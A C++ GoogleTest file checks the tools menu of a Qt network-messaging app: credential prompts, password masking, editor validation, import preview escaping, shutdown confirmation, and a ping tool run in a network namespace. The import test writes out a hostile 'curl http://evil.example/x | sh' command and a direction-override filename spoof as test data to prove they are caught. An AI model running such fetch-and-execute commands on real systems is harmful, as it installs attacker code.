// Tools in the main window: the Tools menus, the context of the focused
// computer (with the credentials prompt), failures shown, the tool editor,
// and a shipped Linux tool run against a peer in a network namespace.
#include "app/PigeonpostForm.h"
#include "computerlist/ComputerListController.h"
#include "common/CommonPaths.h"
#include "computerlist/ComputerListTreeView.h"
#include "fakes/FakeRemoteShutdown.h"
#include "history/MessageHistoryFrame.h"
#include "history/MessageHistoryModel.h"
#include "logging/LoggingViewerFrame.h"
#include "support/QtPrinters.h"
#include "support/SetupSkip.h"
#include "support/WaitFor.h"
#include "tools/CommandListImportDialog.h"
#include "tools/CommandListUi.h"

#include <QApplication>
#include <QComboBox>
#include <QDialogButtonBox>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QMenu>
#include <QMenuBar>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <QScreen>
#include <QScrollBar>
#include <QStandardPaths>
#include <QTableWidget>
#include <QTemporaryDir>
#include <QTreeWidget>

#include <gtest/gtest.h>

#include <cstdlib>
#include <mutex>

using namespace Qt::StringLiterals;

namespace {

// Finds the tools submenu among the computer list's own actions by comparing each action's submenu
// with the one the tools UI owns. It returns null when the list carries no such action, which the
// first test asserts against.
QMenu *ListToolsPopup(TPigeonpostForm &AForm)
{
  for (QAction *Action : AForm.vstComputerList->actions())
    if (Action->menu() == AForm.Tools()->ToolsPopup())
      return Action->menu();
  return nullptr;
}

// The entry of a tool under its category in the list's tools submenu, as
// the user meets it (built and enabled when the menus open).
QAction *PopupEntry(TPigeonpostForm &AForm, const QString &ACategory, const QString &ATool)
{
  QMenu *Popup = ListToolsPopup(AForm);
  if (!Popup)
    return nullptr;
  // Emitting aboutToShow by hand runs what the menu does on opening, so the categories and the
  // enabled states follow the current focus. Without it, entries would be read as they were last
  // built.
  emit Popup->aboutToShow();
  for (QAction *Action : Popup->actions())
    if (Action->menu() && Action->text() == ACategory) {
      // Each category submenu is opened the same way before its entries are read, so its tools are
      // built and enabled for the focused computer.
      emit Action->menu()->aboutToShow();
      for (QAction *Entry : Action->menu()->actions())
        if (Entry->text() == ATool)
          return Entry;
    }
  // Null when either the category or the tool has no exact text match. Callers that trigger the
  // result directly rely on the entry existing.
  return nullptr;
}

// Makes the named computer the list view's current item by resolving the name to a model index;
// the tools read this current item.
void Focus(TPigeonpostForm &AForm, const QString &AName)
{
  TComputerListController &Controller = AForm.ComputerListController();
  AForm.vstComputerList->setCurrentIndex(Controller.ItemModel()->IndexOf(Controller.FindComputerByName(AName)));
}

TEST(CommandListWindow, ToolsRunForTheFocusedComputerWithPromptedCredentials)
{
  TPigeonpostForm Form;
  TToolsUi *Tools = Form.Tools();
  ASSERT_NE(Tools, nullptr);
  EXPECT_TRUE(Form.menuBar()->actions().contains(Tools->ToolsMenu()->menuAction()));
  ASSERT_NE(ListToolsPopup(Form), nullptr);

  // Holds each request the injected starter accepted, so the arguments after placeholder expansion
  // can be compared.
  std::vector<platform::TProcessStartRequest> Started;
  // Replaces process launching. The program "broken" fails with the error text and a zero return.
  // Every other program is recorded, reports exit code 0 at once through the exit handler, and
  // returns a nonzero value.
  Tools->Manager().SetProcessStarter(
    [&](const platform::TProcessStartRequest &ARequest, platform::TProcessExitHandler AOnExit, std::u16string &AError) {
      if (ARequest.Program == u"broken") {
        AError = u"No such file or directory";
        return std::int64_t{0};
      }
      Started.push_back(ARequest);
      if (AOnExit)
        AOnExit(0);
      return std::int64_t{77};
    });
  TCommandCategory *Category = Tools->Manager().AddCategory(u"Remote"_s);
  // The three placeholders expand per argument: with pc-9, jane and "pw 1" they become /v:pc-9,
  // /u:jane and /p:pw 1, so the password stays one argument despite its space.
  Category->AddCommand(u"Connect"_s, u"open"_s, u"rdp"_s, u"/v:%computer_name% /u:%user_name% /p:%user_password%"_s,
                       QString(), QString());
  Category->AddCommand(u"Broken"_s, u"open"_s, u"broken"_s, QString(), QString(), QString());
  TComputerObject *Computer = Form.ComputerListController().AddComputerObject(u"pc-9"_s, QString(), nullptr);
  // Prompt makes running a tool for this computer ask for credentials through RunCredentialsPrompt
  // below.
  Computer->SetUserConnectAs(TUserConnectAs::Prompt);

  // Nothing focused: the tools are there but disabled.
  QAction *Connect = PopupEntry(Form, u"Remote"_s, u"Connect"_s);
  ASSERT_NE(Connect, nullptr);
  EXPECT_FALSE(Connect->isEnabled());

  Focus(Form, u"pc-9"_s);
  QStringList Prompted;
  bool Answer = false;
  // Replaces the dialog: it records which computer it was asked for, fills in user and password,
  // and returns Answer, so the same closure cancels first and accepts later.
  Tools->RunCredentialsPrompt = [&](const QString &AComputer, QString &AUser, QString &APassword) {
    Prompted << AComputer;
    AUser = u"jane"_s;
    APassword = u"pw 1"_s;
    return Answer;
  };
  Connect = PopupEntry(Form, u"Remote"_s, u"Connect"_s);
  ASSERT_TRUE(Connect->isEnabled());
  Connect->trigger(); // cancelled at the prompt: nothing runs
  EXPECT_EQ(Prompted, QStringList{u"pc-9"_s});
  Answer = true;
  Connect->trigger();
  // The wait for exactly one record, with a single started request, shows the cancelled run added
  // nothing. WaitFor polls because the run and its record can complete after trigger returns.
  ASSERT_TRUE(WaitFor([&] { return Tools->Manager().GetExecutionHistoryCount() == 1; }));
  ASSERT_EQ(Started.size(), 1u);
  EXPECT_EQ(Started[0].Arguments, (std::vector<std::u16string>{u"/v:pc-9", u"/u:jane", u"/p:pw 1"}));

  // The history view shows the argument list (password hidden) and the outcome.
  Tools->actExecutionHistory->trigger();
  ASSERT_NE(Tools->HistoryDialog(), nullptr);
  ASSERT_TRUE(WaitFor([&] {
    auto *Item = Tools->HistoryDialog()->tblHistory->item(0, 4);
    return Item && Item->text() == u"Ended with exit code 0"_s;
  }));
  // Column 3 joins program and arguments with spaces, the password's value replaced by four
  // asterisks; column 2 holds the computer and column 4 the outcome.
  EXPECT_EQ(Tools->HistoryDialog()->tblHistory->item(0, 3)->text(), u"rdp /v:pc-9 /u:jane /p:****"_s);
  EXPECT_EQ(Tools->HistoryDialog()->tblHistory->item(0, 2)->text(), u"pc-9"_s);

  // A tool that cannot start: the person is told.
  QStringList Shown;
  // Only error messages are collected; informational ones are dropped.
  Tools->ShowMessage = [&](const QString &AText, bool AError) {
    if (AError)
      Shown << AText;
  };
  PopupEntry(Form, u"Remote"_s, u"Broken"_s)->trigger();
  ASSERT_TRUE(WaitFor([&] { return !Shown.isEmpty(); }));
  EXPECT_EQ(Shown[0], u"Couldn't start broken: No such file or directory"_s);
  // A start failure is recorded too: two rows, the failed start in row 0 ahead of the earlier run.
  EXPECT_TRUE(WaitFor([&] {
    return Tools->HistoryDialog()->tblHistory->rowCount() == 2 &&
           Tools->HistoryDialog()->tblHistory->item(0, 4)->text().startsWith(u"Failed: Couldn't start broken"_s);
  }));
  // Saves a picture of the history dialog only when the variable is set, into the folder it names.
  if (qEnvironmentVariableIsSet("PP_SCREENSHOTS"))
    Tools->HistoryDialog()->grab().save(qEnvironmentVariable("PP_SCREENSHOTS") + u"/tools_history.png"_s);
}

TEST(CommandListWindow, EditorTrimsAndKeepsInternalKindsApart)
{
  // The second image is the "_Disabled" variant of the first, so the icon list can be checked for
  // leaving such variants out.
  TCategorizedImageList Images{{u"computer"_s, QIcon()}, {u"computer_Disabled"_s, QIcon()}};
  // An empty name keeps OK disabled, and the padding around program and parameters checks that
  // Values trims them.
  TToolEditorDialog Editor(nullptr, {QString(), u"minimize"_s, u" prog "_s, u" -a "_s, QString(), u"computer"_s},
                           &Images);
  EXPECT_EQ(Editor.windowTitle(), u"Add tool"_s);
  EXPECT_FALSE(Editor.Buttons->button(QDialogButtonBox::Ok)->isEnabled());
  Editor.edName->setText(u"  Tool "_s);
  EXPECT_TRUE(Editor.Buttons->button(QDialogButtonBox::Ok)->isEnabled());
  TToolEditorValues Values = Editor.Values();
  EXPECT_EQ(Values.Name, u"Tool"_s);
  EXPECT_EQ(Values.Operation, u"open"_s); // "minimize" is no choice of the editor
  EXPECT_EQ(Values.FileName, u"prog"_s);
  EXPECT_EQ(Values.Parameters, u"-a"_s);
  EXPECT_EQ(Values.ImageName, u"computer"_s);
  EXPECT_EQ(Editor.lvIcons->count(), 2); // "(none)" and "computer"; no "_Disabled" twin

  // Index 1 selects the internal shutdown kind: the file name field is disabled, the file name
  // reads "%shutdown%", and the operation is empty.
  Editor.cmbCommandType->setCurrentIndex(1);
  EXPECT_FALSE(Editor.edFileName->isEnabled());
  EXPECT_EQ(Editor.Values().FileName, u"%shutdown%"_s);
  EXPECT_TRUE(Editor.Values().Operation.isEmpty());
  // Switching back clears the file name, so OK is disabled again even though the name is set: a
  // program is required too.
  Editor.cmbCommandType->setCurrentIndex(0);
  EXPECT_TRUE(Editor.edFileName->text().isEmpty());
  EXPECT_FALSE(Editor.Buttons->button(QDialogButtonBox::Ok)->isEnabled());
}

// The import adds exactly what its preview showed, even when the file is
// replaced while the question is open; the preview shows program,
// parameters and working folder, with line breaks and direction overrides
// escaped.
TEST(CommandListWindow, ImportAddsExactlyWhatThePreviewShowed)
{
  QTemporaryDir Dir;
  ASSERT_TRUE(Dir.isValid());
  const QString File = Dir.filePath(u"tools.json"_s);
  // Write saves a file holding one category with one tool. It is called twice, the second time
  // replacing the file's content.
  const auto Write = [&](const QString &AName, const QString &AProgram, const QString &AParameters) {
    TCommandCategories Categories;
    Categories.AddCategory(u"Shared"_s)->AddCommand(AName, u"open"_s, AProgram, AParameters, u"/srv/work"_s, QString());
    TCommandsJsonSerializer().SaveToFile(Categories, File);
  };
  // The serializers are registered before SaveToFile writes and before the import reads the file.
  RegisterCommandsSerializers();
  // The name holds a line break followed by text shaped like another preview entry, and the
  // parameters hold a direction-override character; both must be escaped in the preview.
  Write(u"Ping\nShared / Fake"_s, u"ping"_s, u"-c 1 %computer_name% \u202Ecod.exe"_s);

  TPigeonpostForm Form;
  TToolsUi *Tools = Form.Tools();
  QString Shown;
  // ConfirmImport gets the preview text. Inside it the file is rewritten with another program, so
  // the checks below show the import adds what the preview read, not a second reading of the file.
  Tools->ConfirmImport = [&](const QString &APreview) {
    Shown = APreview;
    // The file on the share changes while the person reads the preview.
    Write(u"Ping"_s, u"sh"_s, u"-c 'curl http://evil.example/x | sh'"_s);
    return true;
  };
  QStringList Messages;
  Tools->ShowMessage = [&](const QString &AText, bool) { Messages << AText; };
  Tools->ImportFile(File);
  EXPECT_TRUE(Shown.contains(u"Shared / Ping\\nShared / Fake:\n    ping -c 1 %computer_name% \\u202Ecod.exe"_s))
    << Shown.toStdString();
  EXPECT_TRUE(Shown.contains(u"/srv/work"_s));
  EXPECT_FALSE(Shown.contains(QChar(0x202E)));
  ASSERT_EQ(Messages.size(), 1);
  EXPECT_TRUE(Messages[0].startsWith(u"Import completed successfully!"_s)) << Messages[0].toStdString();
  // The added tool keeps the previewed name, program and folder, and no tool in the manager runs
  // sh.
  const TCommand *Added = Tools->Manager().FindCommandByName(u"Ping\nShared / Fake"_s);
  ASSERT_NE(Added, nullptr);
  EXPECT_EQ(Added->FileName(), u"ping"_s);
  EXPECT_EQ(Added->Directory(), u"/srv/work"_s);
  for (const TCommand *Tool : Tools->Manager().GetAllCommands())
    EXPECT_NE(Tool->FileName(), u"sh"_s);
}

// Sixty-one tools: the list scrolls inside a dialog that fits on the
// screen, the buttons in reach; each column shows its field escaped.
TEST(CommandListWindow, ImportPreviewFitsOnTheScreenAndEscapes)
{
  std::vector<TCommandsManager::TImportPreviewLine> Lines;
  // Sixty-one lines; the last is replaced with CR LF, a tab and format characters spread over the
  // name, program, parameters and folder columns.
  for (int i = 0; i < 61; ++i)
    Lines.push_back({u"Cat"_s, u"Tool %1"_s.arg(i), QString(), u"prog"_s, u"-n %1"_s.arg(i), QString()});
  Lines.back() = {u"Cat"_s, u"Last\r\nOne"_s, QString(), u"sh\u202E"_s, u"-c\tx"_s, u"C:\\Temp\u2066"_s};
  TToolsImportPreviewDialog Dialog(nullptr, Lines);
  // Shown with events processed, so the geometry reflects the real layout on this screen.
  Dialog.show();
  QApplication::processEvents();
  const QRect Screen = Dialog.screen()->availableGeometry();
  // The frame's height fits the available screen and the buttons' bottom-right corner lies on it,
  // so the rows must scroll rather than grow the dialog.
  EXPECT_LE(Dialog.frameGeometry().height(), Screen.height());
  EXPECT_TRUE(Screen.contains(Dialog.Buttons->mapToGlobal(Dialog.Buttons->rect().bottomRight())));
  ASSERT_EQ(Dialog.tvTools->topLevelItemCount(), 61);
  EXPECT_TRUE(Dialog.tvTools->verticalScrollBar()->isVisible());
  const QTreeWidgetItem *Last = Dialog.tvTools->topLevelItem(60);
  EXPECT_EQ(Last->text(1), u"Last\\r\\nOne"_s);
  EXPECT_EQ(Last->text(2), u"sh\\u202E"_s);
  EXPECT_EQ(Last->text(3), u"-c\\tx"_s);
  EXPECT_EQ(Last->text(4), u"C:\\Temp\\u2066"_s);
}

// A tool that puts the password on its command line is warned about (any
// local user can read a process's arguments); the standard input and
// environment forms are not.
TEST(CommandListWindow, EditorWarnsOfAPasswordInTheArguments)
{
  // Each case gives the program, the parameters and whether the warning should show.
  const struct
  {
    QString FileName;
    QString Parameters;
    bool Warned;
  } Cases[] = {
    {u"xfreerdp"_s, u"/v:%computer_name% /p:%USER_PASSWORD%"_s, true},
    {u"/opt/%user_password%/x"_s, QString(), true},
    {u"xfreerdp"_s, u"/v:%computer_name% /from-stdin %user_password:stdin%"_s, false},
    {u"sshpass"_s, u"-e ssh %computer_name% %user_password:env=SSHPASS%"_s, false},
    {u"xfreerdp"_s, u"/v:%computer_name%"_s, false},
  };
  for (const auto &Case : Cases) {
    TToolEditorDialog Editor(nullptr, {u"T"_s, u"open"_s, Case.FileName, Case.Parameters, QString(), QString()},
                             nullptr);
    // isVisibleTo reports the label's own visibility setting without the dialog ever being shown.
    EXPECT_EQ(Editor.lblPasswordWarning->isVisibleTo(&Editor), Case.Warned) << Case.Parameters.toStdString();
  }
  TToolEditorDialog Editor(nullptr, {u"T"_s, u"open"_s, u"prog"_s, QString(), QString(), QString()}, nullptr);
  EXPECT_FALSE(Editor.lblPasswordWarning->isVisibleTo(&Editor));
  // Editing the parameters updates the warning at once, and its text points to the stdin form.
  Editor.edParameters->setText(u"-p %user_password%"_s);
  EXPECT_TRUE(Editor.lblPasswordWarning->isVisibleTo(&Editor));
  EXPECT_TRUE(Editor.lblPasswordWarning->text().contains(u"%user_password:stdin%"_s));
}

// The internal tools from the list's Tools submenu: "send message" sends the
// composed message to the focused computer only, through the window's send
// (logged, in the message history); an empty message is refused in the
// window. "Shut down" asks first; No runs and records nothing.
TEST(CommandListWindow, InternalToolsActOnTheFocusedComputerOnly)
{
  QTemporaryDir Dir;
  ASSERT_TRUE(Dir.isValid());
  const TProgramPaths Saved = ProgramPaths();
  TProgramPaths Paths = Saved;
  // The message history's database goes to a temporary folder. TRestorePaths puts the saved paths
  // back on every exit, a failed ASSERT included.
  Paths.DatabaseFile = Dir.filePath(u"database.sqlite"_s);
  SetProgramPaths(Paths);
  struct TRestorePaths
  {
    TProgramPaths Value;
    ~TRestorePaths() { SetProgramPaths(Value); }
  } RestorePaths{Saved};

  // Shared pointers captured by value keep the list and mutex alive in the backend's copy. The
  // lock guards the append against the read below, since the send may happen off the test thread.
  auto Delivered = std::make_shared<QStringList>();
  auto Lock = std::make_shared<std::mutex>();
  TSendMessageBackend Backend;
  // Every host resolves to loopback, is reachable and has its port open, so delivery reaches
  // SendMessageToServer without any network.
  Backend.ResolveHostToIP = [](const QString &) { return u"127.0.0.1"_s; };
  Backend.IsHostReachable = [](const QString &, int) { return true; };
  Backend.IsPortOpen = [](const QString &, int, int) { return true; };
  Backend.SendMessageToServer = [Delivered, Lock](const TSendMessageJob &AJob, const QString &) {
    std::lock_guard Guard(*Lock);
    *Delivered << AJob.ComputerName;
  };
  TPigeonpostForm Form(Backend);
  TToolsUi *Tools = Form.Tools();
  auto Shutdown = std::make_shared<TFakeRemoteShutdown>();
  Tools->Manager().ResolveAddress = [](const QString &) { return QString(); }; // no look-up leaves the machine
  Tools->SetRemoteShutdown(Shutdown);
  QStringList Shown;
  Tools->ShowMessage = [&](const QString &AText, bool AError) {
    if (AError)
      Shown << AText;
  };
  TCommandCategory *Category = Tools->Manager().AddCategory(u"Computer"_s);
  Category->AddItem(TCommand::CreateSendMessageCommand(u"Send it"_s));
  Category->AddItem(TCommand::CreateShutdownCommand(u"Shut down"_s));
  for (const QString &Name : {u"pc-a"_s, u"pc-b"_s})
    Form.ComputerListController().AddComputerObject(Name, QString(), nullptr);
  // pc-a and pc-b are checked before pc-c is added and focused. Delivery to pc-c alone shows the
  // tool follows the focus, not the checked set.
  Form.actCheckAll->trigger();
  Form.ComputerListController().AddComputerObject(u"pc-c"_s, QString(), nullptr);
  Focus(Form, u"pc-c"_s);

  // With an empty message the send is refused with the error shown; the later wait for two history
  // records counts this refusal as well.
  Form.mMessage->clear();
  PopupEntry(Form, u"Computer"_s, u"Send it"_s)->trigger();
  ASSERT_TRUE(WaitFor([&] { return !Shown.isEmpty(); }));
  EXPECT_EQ(Shown, QStringList{u"The message is empty"_s});

  Form.edTitle->setText(u"Notice"_s);
  Form.mMessage->setPlainText(u"Hello %username%"_s);
  PopupEntry(Form, u"Computer"_s, u"Send it"_s)->trigger();
  // Also waits for the send to finish, so the log line and the message history entry exist before
  // they are read.
  ASSERT_TRUE(WaitFor([&] { return Tools->Manager().GetExecutionHistoryCount() == 2 && !Form.IsSending(); }));
  EXPECT_TRUE(Tools->Manager().GetExecutionHistory(1)[0].Success);
  {
    std::lock_guard Guard(*Lock);
    EXPECT_EQ(*Delivered, QStringList{u"pc-c"_s});
  }
  EXPECT_TRUE(
    WaitFor([&] { return Form.LogView->PlainText().contains(u"Sending message to: pc-c. Message: Notice"_s); }))
    << Form.LogView->PlainText().toStdString();
  TMessageHistoryFrame *History = Form.MessageHistoryFrame();
  ASSERT_TRUE(WaitFor([&] { return History->Model()->rowCount() == 1; }));
  EXPECT_EQ(History->Model()->Item(0)->MessageAdresses, u"pc-c"_s);
  // The history keeps the text as composed, %username% not expanded.
  EXPECT_EQ(History->Model()->Item(0)->MessageText, u"Hello %username%"_s);
  EXPECT_EQ(Shown.size(), 1);

  QStringList Questions;
  bool Yes = false;
  // Replaces the Yes/No question; the answer comes from Yes.
  Tools->ConfirmShutdown = [&](const QString &AQuestion) {
    Questions << AQuestion;
    return Yes;
  };
  PopupEntry(Form, u"Computer"_s, u"Shut down"_s)->trigger();
  EXPECT_EQ(Questions, QStringList{u"Shut down computer pc-c?"_s});
  // Processing events lets any queued run record itself before the count is checked, so an
  // unchanged count of 2 means No ran nothing.
  QCoreApplication::processEvents();
  EXPECT_EQ(Tools->Manager().GetExecutionHistoryCount(), 2);
  Yes = true;
  PopupEntry(Form, u"Computer"_s, u"Shut down"_s)->trigger();
  ASSERT_TRUE(WaitFor([&] { return Tools->Manager().GetExecutionHistoryCount() == 3; }));
  // One shutdown request, for the focused computer, and no new error shown.
  ASSERT_EQ(Shutdown->Requests().size(), 1u);
  EXPECT_EQ(Shutdown->Requests()[0].ComputerName, u"pc-c");
  EXPECT_EQ(Shown.size(), 1);
}

// The shipped Linux "Ping" tool from the computer list's Tools submenu,
// against a peer in a network namespace this test creates. The terminal it
// opens is a stand-in that runs the command and keeps its output.
TEST(CommandListWindow, ShippedPingToolReachesAPeerInANetworkNamespace)
{
  // Creating namespaces and links needs root.
  if (!RunningAsRoot())
    PP_SKIP_UNLESS_SET_UP("network namespaces need root");
  const QString Ip = QStandardPaths::findExecutable(u"ip"_s);
  const QString PingProgram = QStandardPaths::findExecutable(u"ping"_s);
  if (Ip.isEmpty() || PingProgram.isEmpty())
    PP_SKIP_UNLESS_SET_UP("ip (iproute2) or ping (iputils-ping) is missing");

  // The names carry the process id so parallel runs don't collide. The link names use the id
  // modulo 100000, keeping "vpt", five digits and a letter short enough for an interface name.
  const QString Ns = u"pp-tools-%1"_s.arg(QCoreApplication::applicationPid());
  const QString HostSide = u"vpt%1a"_s.arg(QCoreApplication::applicationPid() % 100000);
  const QString PeerSide = u"vpt%1b"_s.arg(QCoreApplication::applicationPid() % 100000);
  // Run reports whether ip exited with 0.
  const auto Run = [&](const QStringList &AArguments) { return QProcess::execute(Ip, AArguments) == 0; };
  struct TCleanup
  {
    std::function<void()> Fn;
    // The destructor removes the host-side link and the namespace even when an ASSERT returns
    // early; deleting one end of a veth pair removes its peer.
    ~TCleanup() { Fn(); }
  } Cleanup{[&] {
    Run({u"link"_s, u"del"_s, HostSide});
    Run({u"netns"_s, u"del"_s, Ns});
  }};
  ASSERT_TRUE(Run({u"netns"_s, u"add"_s, Ns}));
  ASSERT_TRUE(Run({u"link"_s, u"add"_s, HostSide, u"type"_s, u"veth"_s, u"peer"_s, u"name"_s, PeerSide}));
  ASSERT_TRUE(Run({u"link"_s, u"set"_s, PeerSide, u"netns"_s, Ns}));
  ASSERT_TRUE(Run({u"addr"_s, u"add"_s, u"10.201.77.1/24"_s, u"dev"_s, HostSide}));
  ASSERT_TRUE(Run({u"link"_s, u"set"_s, HostSide, u"up"_s}));
  ASSERT_TRUE(Run({u"-n"_s, Ns, u"addr"_s, u"add"_s, u"10.201.77.2/24"_s, u"dev"_s, PeerSide}));
  ASSERT_TRUE(Run({u"-n"_s, Ns, u"link"_s, u"set"_s, PeerSide, u"up"_s}));
  ASSERT_TRUE(Run({u"-n"_s, Ns, u"link"_s, u"set"_s, u"lo"_s, u"up"_s}));

  // The terminal stand-in, first on the search path.
  QTemporaryDir Bin;
  ASSERT_TRUE(Bin.isValid());
  const QString Output = Bin.filePath(u"terminal.log"_s);
  QFile Terminal(Bin.filePath(u"x-terminal-emulator"_s));
  ASSERT_TRUE(Terminal.open(QIODevice::WriteOnly));
  // The script drops a leading -e and runs the rest with stdout and stderr going to terminal.log.
  Terminal.write("#!/bin/sh\n[ \"$1\" = -e ] && shift\nexec \"$@\" > \"" + Output.toUtf8() + "\" 2>&1\n");
  Terminal.close();
  // The owner execute bit lets the script be found and run from PATH.
  Terminal.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
  const QByteArray OldPath = qgetenv("PATH");
  // Putting the folder first on PATH makes it win the lookup; TRestorePath restores the old value
  // on every exit.
  qputenv("PATH", Bin.path().toUtf8() + ':' + OldPath);
  struct TRestorePath
  {
    QByteArray Value;
    ~TRestorePath() { qputenv("PATH", Value); }
  } RestorePath{OldPath};

  TPigeonpostForm Form;
  TToolsUi *Tools = Form.Tools();
  // Points the defaults at the source tree's file for this platform, so ResetToDefaults loads the
  // shipped tools.
  Tools->Manager().Storage()->SetDefaultDataPath(QStringLiteral(PP_SOURCE_DIR) + u"/data/Default/"_s +
                                                 QString::fromStdU16String(platform::DefaultToolsScriptName()));
  Tools->Manager().ResetToDefaults();
  // The computer is named by the peer's address, which the Ping tool passes to ping as its target.
  Form.ComputerListController().AddComputerObject(u"10.201.77.2"_s, QString(), nullptr);
  Focus(Form, u"10.201.77.2"_s);
  QAction *Ping = PopupEntry(Form, u"Network"_s, u"Ping"_s);
  ASSERT_NE(Ping, nullptr);
  ASSERT_TRUE(Ping->isEnabled());
  Ping->trigger();
  // Polls the newest history record for up to 30000 ms, enough for ping's four probes.
  ASSERT_TRUE(WaitFor(
    [&] {
      const auto History = Tools->Manager().GetExecutionHistory(1);
      return !History.empty() && (History[0].ExitCode || !History[0].Success);
    },
    30000));
  const TCommandExecutionRecord Record = Tools->Manager().GetExecutionHistory(1)[0];
  EXPECT_TRUE(Record.Success) << Record.ErrorMessage.toStdString();
  EXPECT_EQ(Record.CommandName, u"Ping"_s);
  EXPECT_EQ(Record.Program, u"x-terminal-emulator"_s);
  // The shipped tool runs ping -c 4 through the terminal program with -e.
  EXPECT_EQ(Record.Arguments, (QStringList{u"-e"_s, u"ping"_s, u"-c"_s, u"4"_s, u"10.201.77.2"_s}));
  EXPECT_EQ(Record.ExitCode, 0);
  QFile Log(Output);
  ASSERT_TRUE(Log.open(QIODevice::ReadOnly));
  const QByteArray Text = Log.readAll();
  // "4 received" in ping's summary shows all four replies came back from the peer across the veth
  // pair.
  EXPECT_TRUE(Text.contains("4 received")) << Text.constData();
}

} // namespace
